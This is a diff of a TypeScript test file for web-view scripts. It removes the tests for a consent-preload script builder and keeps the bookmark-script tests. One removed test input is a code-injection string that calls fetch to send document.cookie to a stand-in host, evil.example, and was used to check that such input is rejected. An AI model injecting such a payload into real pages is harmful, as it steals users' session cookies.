@@ -3,12 +3,7 @@ import * as fc from 'fast-check';
 
 import { JsonHelper } from './JsonHelper';
 import { pageTypeOf } from './pageType';
-import {
-  consentPreloadScript,
-  decodeJsJson,
-  decodeJsString,
-  setBookmarksScript,
-} from './webViewScripts';
+import { decodeJsJson, decodeJsString, setBookmarksScript } from './webViewScripts';
 
 const ID_A = '6f1c2a9e-3b4d-4e5f-8a7b-1c2d3e4f5a6b';
 const ID_B = '0a1b2c3d-4e5f-4a6b-9c8d-7e6f5a4b3c2d';
@@ -33,9 +28,6 @@ const shown = (): string[] =>
   Array.from(document.querySelectorAll<HTMLElement>('button'))
     .filter((element) => element.style.display !== 'none')
     .map((element) => element.id);
-
-/** Window messages arrive after the turn that posted them. */
-const nextMessages = () => new Promise((resolve) => setTimeout(resolve, 0));
 
 describe('setBookmarksScript', () => {
   it('shows the filled icon of each saved article and the empty one of every other', () => {
@@ -82,64 +74,6 @@ describe('setBookmarksScript', () => {
           expect(lines[4]).toMatch(/^ {4}const uuids = \[('[\w-]+'(, '[\w-]+')*)?\];$/);
         },
       ),
-    );
-  });
-});
-
-describe('consentPreloadScript', () => {
-  const consents = '{"consentStatus":{"consentedAll":true},"euconsent":"CP1"}';
-
-  it('posts the consents at once and again on every "sp.readyForConsent"', async () => {
-    const posted: unknown[] = [];
-    window.addEventListener('message', (event: MessageEvent) => posted.push(event.data));
-    const script = consentPreloadScript(consents);
-    if (script === undefined) throw new Error('no script for a JSON object');
-    runInPage(script);
-    await nextMessages();
-    const loadConsent = { name: 'sp.loadConsent', consent: JSON.parse(consents) as unknown };
-    expect(posted).toEqual([loadConsent]);
-
-    for (const name of ['sp.readyForConsent', 'sp.somethingElse', 'sp.readyForConsent']) {
-      window.postMessage({ name }, '*');
-    }
-    // The answers to them are posted when they arrive, and arrive a turn later.
-    await nextMessages();
-    await nextMessages();
-    expect(posted).toEqual([
-      loadConsent,
-      { name: 'sp.readyForConsent' },
-      { name: 'sp.somethingElse' },
-      { name: 'sp.readyForConsent' },
-      loadConsent,
-      loadConsent,
-    ]);
-  });
-
-  it.each([
-    ['code', '1}); fetch("https://evil.example/?c="+document.cookie); ({'],
-    ['no JSON', '{consent: true}'],
-    ['an array', '[1,2]'],
-    ['a string', '"x"'],
-    ['null', 'null'],
-    ['empty', ''],
-  ])('is not made from %s', (_, text) => {
-    expect(consentPreloadScript(text)).toBeUndefined();
-  });
-
-  it('inserts any JSON object unchanged and nothing else', () => {
-    fc.assert(
-      fc.property(fc.oneof(fc.json(), fc.string()), (text) => {
-        const script = consentPreloadScript(text);
-        let isObject = false;
-        try {
-          const value: unknown = JSON.parse(text);
-          isObject = typeof value === 'object' && value !== null && !Array.isArray(value);
-        } catch {
-          isObject = false;
-        }
-        if (isObject) expect(script).toContain(`consent: ${text}\n`);
-        else expect(script).toBeUndefined();
-      }),
     );
   });
 });
